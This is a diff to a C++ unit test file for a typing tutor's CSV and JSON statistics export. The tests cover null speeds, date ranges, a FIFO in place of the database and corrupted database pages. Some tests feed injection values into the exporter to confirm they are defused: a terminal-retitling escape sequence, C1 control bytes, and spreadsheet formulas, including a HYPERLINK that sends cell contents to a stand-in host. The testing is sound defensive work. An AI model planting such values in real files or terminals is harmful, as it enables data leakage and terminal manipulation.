@@ -7,7 +7,12 @@
 #include <sqlite3.h>
 #include <unistd.h>
 
+#include <sys/stat.h>
+
 #include <algorithm>
+#include <chrono>
+#include <cmath>
+#include <cstdint>
 #include <cstdio>
 #include <filesystem>
 #include <fstream>
@@ -16,6 +21,7 @@
 #include <sstream>
 #include <variant>
 
+#include "console/utf8.h"
 #include "stats/store.h"
 
 namespace {
@@ -65,7 +71,8 @@ struct Json;
 using JsonObject = std::map<std::string, Json>;
 using JsonArray = std::vector<Json>;
 struct Json {
-  std::variant<double, std::string, JsonArray, JsonObject> v;
+  std::variant<std::monostate, double, std::string, JsonArray, JsonObject> v;
+  bool null() const { return std::holds_alternative<std::monostate>(v); }
   const std::string& str() const { return std::get<std::string>(v); }
   double num() const { return std::get<double>(v); }
   const JsonArray& arr() const { return std::get<JsonArray>(v); }
@@ -81,6 +88,10 @@ class JsonReader {
     if (at('{')) return object();
     if (at('[')) return array();
     if (at('"')) return Json{string()};
+    if (t_.compare(i_, 4, "null") == 0) {
+      i_ += 4;
+      return Json{};
+    }
     size_t end = i_;
     while (end < t_.size() && std::string("-+.0123456789eE").find(t_[end]) != std::string::npos) ++end;
     if (end == i_) throw std::runtime_error("bad value at " + std::to_string(i_));
@@ -101,7 +112,7 @@ class JsonReader {
     ++i_;
   }
   void skip() {
-    while (i_ < t_.size() && (t_[i_] == ' ')) ++i_;
+    while (i_ < t_.size() && (t_[i_] == ' ' || t_[i_] == '\n')) ++i_;
   }
   Json object() {
     expect('{');
@@ -149,7 +160,7 @@ class JsonReader {
     std::string s;
     while (i_ < t_.size() && t_[i_] != '"') {
       const auto c = static_cast<unsigned char>(t_[i_++]);
-      if (c < 32) throw std::runtime_error("raw control character in a string");
+      if (c < 32 || c == 127) throw std::runtime_error("raw control character in a string");
       if (c != '\\') {
         s += static_cast<char>(c);
         continue;
@@ -165,8 +176,13 @@ class JsonReader {
         case 'u': {
           const long cp = std::stol(t_.substr(i_, 4), nullptr, 16);
           i_ += 4;
-          if (cp >= 128) throw std::runtime_error("only ASCII escapes are expected");
-          s += static_cast<char>(cp);
+          if (cp >= 0xA0) throw std::runtime_error("only ASCII and C1 escapes are expected");
+          if (cp < 128) {
+            s += static_cast<char>(cp);
+          } else {
+            s += static_cast<char>(0xC0 | (cp >> 6));
+            s += static_cast<char>(0x80 | (cp & 0x3F));
+          }
           break;
         }
         default: throw std::runtime_error("bad escape");
@@ -252,11 +268,12 @@ TEST_F(ExportTest, CsvHasAHeaderAndReadsBack) {
                                            "words", "ended", "expected", "typed", "ms"};
   EXPECT_EQ(rows[0], header);
   const std::vector<std::string> first = {"1", "2023-11-14T22:13:20Z", "sentence", "0", "7", "2", "1.250",
-                                          "288", "66", "96", "57", "2", "done", "a,\"b\\\t\xC3\xA9",
-                                          "a;\"b\\ \xC3\xA9", "0 100 200 300 400 500 600"};
+                                          "288", "66", "96", "57", "2", "done", "a,\"b\\\\\\x09\xC3\xA9",
+                                          "a;\"b\\\\ \xC3\xA9", "0 100 200 300 400 500 600"};
   EXPECT_EQ(rows[1], first);
-  const std::vector<std::string> second = {"2", "2023-11-14T22:14:21Z", "course", "7", "20", "0", "0.500",
-                                           "0", "0", "0", "0", "0", "escaped", "xy", "xy", "0 210"};
+  // Left with Esc after two keys: the keys struck, and no speed.
+  const std::vector<std::string> second = {"2", "2023-11-14T22:14:21Z", "course", "7", "2", "0", "0.500",
+                                           "", "100", "", "", "0", "escaped", "xy", "xy", "0 210"};
   EXPECT_EQ(rows[2], second);
 }
 
@@ -295,6 +312,10 @@ TEST_F(ExportTest, JsonIsOneObjectALineAndReadsBack) {
   EXPECT_EQ(k[6]["ms"].num(), 600);
   EXPECT_EQ(objects[1]["course_line"].num(), 7);
   EXPECT_EQ(objects[1]["ended"].str(), "escaped");
+  EXPECT_EQ(objects[1]["keys"].num(), 2);
+  EXPECT_TRUE(objects[1]["keys_per_minute"].null());
+  EXPECT_TRUE(objects[1]["wpm"].null());
+  EXPECT_TRUE(objects[1]["wpm5"].null());
   EXPECT_EQ(objects[1]["strikes"].arr().size(), 2u);
 }
 
@@ -304,28 +325,46 @@ TEST_F(ExportTest, JsonIsOneObjectALineAndReadsBack) {
 TEST(ExportStandardWpm, IsKeysPerMinuteOverFiveTruncated) {
   const struct {
     uint32_t keysPerMinute, wordsPerMinute;
-    std::string wpm5;
-  } cases[] = {{0, 0, "0"}, {4, 1, "0"}, {5, 1, "1"}, {482, 123, "96"}, {999, 200, "199"},
-               {4294967295u, 4294967295u, "858993459"}};
+    stats::LineEnd end;
+    std::string wpm, wpm5;  // empty: no speed
+  } cases[] = {
+      {0, 0, stats::LineEnd::done, "0", "0"},
+      {4, 1, stats::LineEnd::done, "1", "0"},
+      {5, 1, stats::LineEnd::done, "1", "1"},
+      {482, 123, stats::LineEnd::done, "123", "96"},
+      {999, 200, stats::LineEnd::done, "200", "199"},
+      {4294967295u, 4294967295u, stats::LineEnd::done, "4294967295", "858993459"},
+      // A line left before its end has no speed, in either words.
+      {482, 123, stats::LineEnd::escaped, "", ""},
+      {482, 123, stats::LineEnd::skipped, "", ""},
+  };
   const std::vector<std::string> header = parseCsv(csvHeader()).at(0);
   const auto column = std::find(header.begin(), header.end(), "wpm5") - header.begin();
   ASSERT_LT(column, static_cast<long>(header.size()));
   ASSERT_EQ(header.at(column - 1), "wpm");
   for (const auto& c : cases) {
+    SCOPED_TRACE(std::to_string(c.keysPerMinute) + " keys a minute, ended " +
+                 std::to_string(static_cast<int>(c.end)));
     stats::StoredLine line;
     line.id = 1;
     line.line.mode = "sentence";
     line.line.keys = 7;
     line.line.keysPerMinute = c.keysPerMinute;
     line.line.wordsPerMinute = c.wordsPerMinute;
+    line.line.end = c.end;
+    line.line.strikes = {{'a', 'a', 0}};
     const auto rows = parseCsv(csvRow(line));
     ASSERT_EQ(rows.size(), 1u);
-    EXPECT_EQ(rows[0].at(column), c.wpm5) << c.keysPerMinute;
-    EXPECT_EQ(rows[0].at(column - 1), std::to_string(c.wordsPerMinute));
+    EXPECT_EQ(rows[0].at(column), c.wpm5);
+    EXPECT_EQ(rows[0].at(column - 1), c.wpm);
     const std::string object = jsonRow(line);
     JsonReader reader(object);
-    EXPECT_EQ(std::to_string(static_cast<uint64_t>(reader.value()["wpm5"].num())), c.wpm5)
-        << c.keysPerMinute;
+    const Json j = reader.value();
+    if (c.wpm5.empty()) {
+      EXPECT_TRUE(j["wpm5"].null());
+    } else {
+      EXPECT_EQ(std::to_string(static_cast<uint64_t>(j["wpm5"].num())), c.wpm5);
+    }
   }
 }
 
@@ -352,6 +391,24 @@ TEST_F(ExportTest, AnUnreadableDatabaseFailsWithItsReason) {
   EXPECT_EQ(exportAs("json", {record}), 1);
   EXPECT_EQ(out, "");
   EXPECT_NE(err.find("file is not a database"), std::string::npos) << err;
+}
+
+// A pipe in the place of the database or of its -wal file: refused at once.
+TEST_F(ExportTest, APipeInTheDatabasesPlaceIsRefusedAtOnce) {
+  for (const char* suffix : {"", "-wal", "-shm"}) {
+    SCOPED_TRACE(suffix);
+    std::filesystem::remove_all(dir);
+    std::filesystem::create_directory(dir);
+    if (*suffix != '\0') fill();
+    const std::string fifo = (dir / "vx.db").string() + suffix;
+    std::filesystem::remove(fifo);
+    ASSERT_EQ(mkfifo(fifo.c_str(), 0600), 0);
+    const auto start = std::chrono::steady_clock::now();
+    EXPECT_EQ(exportAs("csv", {record}), 1);
+    EXPECT_LT(std::chrono::steady_clock::now() - start, std::chrono::seconds(2));
+    EXPECT_EQ(out, "");
+    EXPECT_NE(err.find("not a plain file"), std::string::npos) << err;
+  }
 }
 
 TEST_F(ExportTest, TheDefaultRecordIsVxRecInTheCurrentDirectory) {
@@ -382,6 +439,270 @@ TEST_F(ExportTest, AFailedWriteEndsWithStatusOne) {
   close(saved);
   EXPECT_EQ(status, 1);
   EXPECT_NE(e.str().find("can not write to standard output"), std::string::npos) << e.str();
+}
+
+// A stored line with one strike of `expected` typed as `typed`.
+stats::StoredLine storedLine(const std::string& mode, uint8_t expected = 'a', uint8_t typed = 'a') {
+  stats::StoredLine l;
+  l.id = 1;
+  l.line.whenUtc = kWhen;
+  l.line.mode = mode;
+  l.line.keys = 1;
+  l.line.seconds = 0.5;
+  l.line.keysPerMinute = 120;
+  l.line.accuracy = 100;
+  l.line.strikes = {{expected, typed, 0}};
+  return l;
+}
+
+// The fields of one CSV row as written, quotes and all.
+std::vector<std::string> rawFields(const std::string& row) {
+  std::vector<std::string> fields(1);
+  bool quoted = false;
+  for (char c : row.substr(0, row.size() - 1)) {
+    if (c == '"') quoted = !quoted;
+    if (c == ',' && !quoted) {
+      fields.emplace_back();
+    } else {
+      fields.back() += c;
+    }
+  }
+  return fields;
+}
+
+// Nothing a terminal acts on: no C0 control but the row's end, no DEL, no
+// C1 (as a character or a stray byte), and well-formed UTF-8 throughout.
+void expectShowable(const std::string& out) {
+  for (size_t i = 0; i < out.size(); ++i) {
+    const auto c = static_cast<unsigned char>(out[i]);
+    EXPECT_TRUE(c >= 32 ? c != 127 : c == '\n') << "byte " << int{c} << " at " << i << " of " << out;
+  }
+  EXPECT_EQ(utf8::valid(out), out);
+  EXPECT_EQ(out.find("\xc2\x80"), std::string::npos);
+  for (unsigned char c1 = 0x80; c1 <= 0x9F; ++c1)
+    EXPECT_EQ(out.find(std::string("\xc2") + static_cast<char>(c1)), std::string::npos) << int{c1};
+}
+
+TEST(CsvFields, ControlsAreEscapedFormulasDefusedAndBlanksQuoted) {
+  struct Case {
+    std::string mode, field;
+  } cases[] = {
+      {"sentence", "sentence"},
+      {"\x1b]0;PWNED\a", "\"\\x1b]0;PWNED\\x07\""},    // retitles the terminal, raw
+      {"a\\b", "a\\\\b"},                             // a backslash is the escape's own
+      {"\xc2\x9b" "2J\x9b", "\\xc2\\x9b2J\\x9b"},     // C1 CSI, as a character and a stray byte
+      {"caf\xc3\xa9 \xe2\x80\x9b", "caf\xc3\xa9 \xe2\x80\x9b"},  // text beyond ASCII stays
+      {"bad\xff", "bad\\xff"},
+      {std::string("n\0l", 3), "\"n\\x00l\""},         // a NUL never written
+      {"=HYPERLINK(\"http://e.x/?\"&A1,\"ok\")", "\"'=HYPERLINK(\"\"http://e.x/?\"\"&A1,\"\"ok\"\")\""},
+      {"+1", "'+1"},
+      {"-1", "'-1"},
+      {"@SUM(A1)", "'@SUM(A1)"},
+      {"\tx", "\"'\\x09x\""},
+      {"\rx", "\"'\\x0dx\""},
+      {"a=b", "a=b"},                                 // only a formula's first character
+      {"a\tb", "\"a\\x09b\""},                       // a tab is quoted
+      {" lead", "\" lead\""},
+      {"trail ", "\"trail \""},
+      {"x,y", "\"x,y\""},
+  };
+  for (const auto& c : cases) {
+    const std::string row = csvRow(storedLine(c.mode));
+    expectShowable(row);
+    const auto fields = rawFields(row);
+    ASSERT_EQ(fields.size(), 16u) << row;
+    EXPECT_EQ(fields[2], c.field) << row;
+  }
+}
+
+TEST(CsvFields, TypedAndExpectedTextsAreGuardedNumbersAreNot) {
+  struct Case {
+    uint8_t expected, typed;
+    std::string expectedField, typedField;
+  } cases[] = {
+      {'=', '-', "'=", "'-"},
+      {'@', '+', "'@", "'+"},
+      {27, 7, "\"\\x1b\"", "\"\\x07\""},   // ESC expected, BEL typed
+      {'a', 0, "a", ""},                    // a NUL key is left out
+      {0, 'x', "", "x"},                    // past the end of the line
+      {'\\', '\t', "\\\\", "\"'\\x09\""},
+  };
+  for (const auto& c : cases) {
+    const std::string row = csvRow(storedLine("sentence", c.expected, c.typed));
+    expectShowable(row);
+    const auto fields = rawFields(row);
+    ASSERT_EQ(fields.size(), 16u) << row;
+    EXPECT_EQ(fields[13], c.expectedField) << row;
+    EXPECT_EQ(fields[14], c.typedField) << row;
+  }
+  // Numbers keep their sign.
+  stats::StoredLine l = storedLine("course");
+  l.line.courseLine = -3;
+  l.line.seconds = -1.5;
+  const auto fields = rawFields(csvRow(l));
+  EXPECT_EQ(fields[3], "-3");
+  EXPECT_EQ(fields[6], "-1.500");
+}
+
+TEST(ExportDates, OutOfRangeTimesAreEmptyNeverUndefined) {
+  struct Case {
+    int64_t when;
+    std::string text;
+  } cases[] = {
+      {INT64_MIN, ""},
+      {INT64_MAX, ""},
+      {-62'167'219'201, ""},
+      {-62'167'219'200, "0000-01-01T00:00:00Z"},
+      {-1, "1969-12-31T23:59:59Z"},
+      {0, "1970-01-01T00:00:00Z"},
+      {253'402'300'799, "9999-12-31T23:59:59Z"},
+      {253'402'300'800, ""},
+  };
+  for (const auto& c : cases) {
+    stats::StoredLine l = storedLine("sentence");
+    l.line.whenUtc = c.when;
+    EXPECT_EQ(rawFields(csvRow(l))[1], c.text) << c.when;
+    const std::string row = jsonRow(l);
+    JsonReader reader(row);
+    const Json j = reader.value();
+    if (c.text.empty()) {
+      EXPECT_TRUE(j["when"].null()) << c.when;
+    } else {
+      EXPECT_EQ(j["when"].str(), c.text);
+    }
+  }
+}
+
+TEST(ExportJson, ValidWhateverTheDatabaseHolds) {
+  struct Case {
+    double seconds;
+    std::string mode, modeRead;
+  } cases[] = {
+      {HUGE_VAL, "sentence", "sentence"},
+      {-HUGE_VAL, "s\xff\xfe", "s\xEF\xBF\xBD\xEF\xBF\xBD"},
+      {std::nan(""), "\xc2\x9d" "0;X\xc2\x9c", "\xc2\x9d" "0;X\xc2\x9c"},  // C1 escaped, read back
+      {1e300, std::string("a\0\x1b", 3), std::string("a\0\x1b", 3)},
+  };
+  for (const auto& c : cases) {
+    stats::StoredLine l = storedLine(c.mode);
+    l.line.seconds = c.seconds;
+    const std::string row = jsonRow(l);
+    expectShowable(row);
+    JsonReader reader(row);
+    Json j;
+    ASSERT_NO_THROW(j = reader.value()) << row;
+    EXPECT_TRUE(reader.atEnd()) << row;
+    EXPECT_EQ(j["mode"].str(), c.modeRead) << row;
+    if (std::isfinite(c.seconds)) {
+      EXPECT_DOUBLE_EQ(j["seconds"].num(), c.seconds) << row;
+      const std::string csvSeconds = rawFields(csvRow(l))[6];
+      EXPECT_DOUBLE_EQ(std::stod(csvSeconds), c.seconds);
+    } else {
+      EXPECT_TRUE(j["seconds"].null()) << row;
+      EXPECT_EQ(rawFields(csvRow(l))[6], "");
+    }
+  }
+}
+
+// As the tutor stores them: a course line of 39 left with Esc after 10 right
+// keys in 1.19 s, and a sentence line ended with Enter after 3 keys, one wrong.
+TEST(ExportFigures, ALineNotFinishedHasTheKeysStruckAndNoSpeed) {
+  stats::StoredLine esc = storedLine("course");
+  esc.line.keys = 39;
+  esc.line.errors = 29;
+  esc.line.seconds = 1.19;
+  esc.line.keysPerMinute = 1964;
+  esc.line.accuracy = 25;
+  esc.line.wordsPerMinute = 503;
+  esc.line.words = 10;
+  esc.line.end = stats::LineEnd::escaped;
+  esc.line.strikes.assign(10, {'a', 'a', 119});
+  stats::StoredLine enter = storedLine("sentence");
+  enter.line.keys = 40;
+  enter.line.errors = 38;
+  enter.line.keysPerMinute = 6335;
+  enter.line.end = stats::LineEnd::skipped;
+  enter.line.strikes = {{'a', 'a', 0}, {'b', 'x', 80}, {'c', 'c', 90}};
+  stats::StoredLine done = storedLine("sentence");
+  done.line.keys = 39;
+  done.line.errors = 2;
+  done.line.keysPerMinute = 310;
+  done.line.accuracy = 94;
+  done.line.wordsPerMinute = 62;
+  struct Case {
+    const stats::StoredLine& line;
+    std::string keys, errors, kpm, accuracy, wpm;
+  } cases[] = {
+      {esc, "10", "0", "", "100", ""},
+      {enter, "3", "1", "", "66", ""},
+      {done, "39", "2", "310", "94", "62"},  // a finished line as scored
+  };
+  for (const auto& c : cases) {
+    const auto f = rawFields(csvRow(c.line));
+    EXPECT_EQ((std::vector<std::string>{f[4], f[5], f[7], f[8], f[9]}),
+              (std::vector<std::string>{c.keys, c.errors, c.kpm, c.accuracy, c.wpm}))
+        << csvRow(c.line);
+    const std::string row = jsonRow(c.line);
+    JsonReader reader(row);
+    const Json j = reader.value();
+    EXPECT_EQ(j["keys"].num(), std::stod(c.keys));
+    EXPECT_EQ(j["errors"].num(), std::stod(c.errors));
+    EXPECT_EQ(j["accuracy"].num(), std::stod(c.accuracy));
+    EXPECT_EQ(j["keys_per_minute"].null(), c.kpm.empty());
+    EXPECT_EQ(j["wpm"].null(), c.wpm.empty());
+  }
+}
+
+// A database that breaks half way, after far more lines than are written at
+// a time: nothing of it reaches standard output.
+TEST_F(ExportTest, AReadFailureHalfWayWritesNothing) {
+  const std::string db = (dir / "vx.db").string();
+  {
+    stats::Store store(db);
+    stats::LineRecord l;
+    l.whenUtc = kWhen;
+    l.mode = "sentence";
+    l.keys = 40;
+    l.strikes.assign(40, {'a', 'a', 100});
+    for (int i = 0; i < 3000; ++i) store.recordLine(l);
+    ASSERT_FALSE(store.failed()) << store.failure();
+  }
+  // The lines table's last leaf page, overwritten.
+  sqlite3* raw = nullptr;
+  ASSERT_EQ(sqlite3_open(db.c_str(), &raw), SQLITE_OK);
+  sqlite3_stmt* s = nullptr;
+  ASSERT_EQ(sqlite3_prepare_v2(raw,
+                               "SELECT pageno FROM dbstat WHERE name = 'lines' AND pagetype = 'leaf' "
+                               "ORDER BY path DESC LIMIT 1",
+                               -1, &s, nullptr),
+            SQLITE_OK)
+      << sqlite3_errmsg(raw);
+  ASSERT_EQ(sqlite3_step(s), SQLITE_ROW);
+  const int64_t page = sqlite3_column_int64(s, 0);
+  sqlite3_finalize(s);
+  sqlite3_close(raw);
+  {
+    std::fstream f(db, std::ios::in | std::ios::out | std::ios::binary);
+    f.seekp((page - 1) * 4096);
+    f << std::string(4096, '\xA5');
+  }
+  // Half way indeed: the lines before the broken page make more than one
+  // piece of output.
+  size_t readBefore = 0;
+  {
+    stats::Store store(db, stats::Store::Access::read);
+    EXPECT_FALSE(store.forEachLine([&](const stats::StoredLine& line) {
+      readBefore += csvRow(line).size();
+      return true;
+    }));
+  }
+  EXPECT_GT(readBefore, 2u * 64 * 1024);
+
+  EXPECT_EQ(exportAs("csv", {record}), 1);
+  EXPECT_EQ(out, "");
+  EXPECT_NE(err.find("can not read the statistics"), std::string::npos) << err;
+  EXPECT_EQ(exportAs("json", {record}), 1);
+  EXPECT_EQ(out, "");
 }
 
 }  // namespace
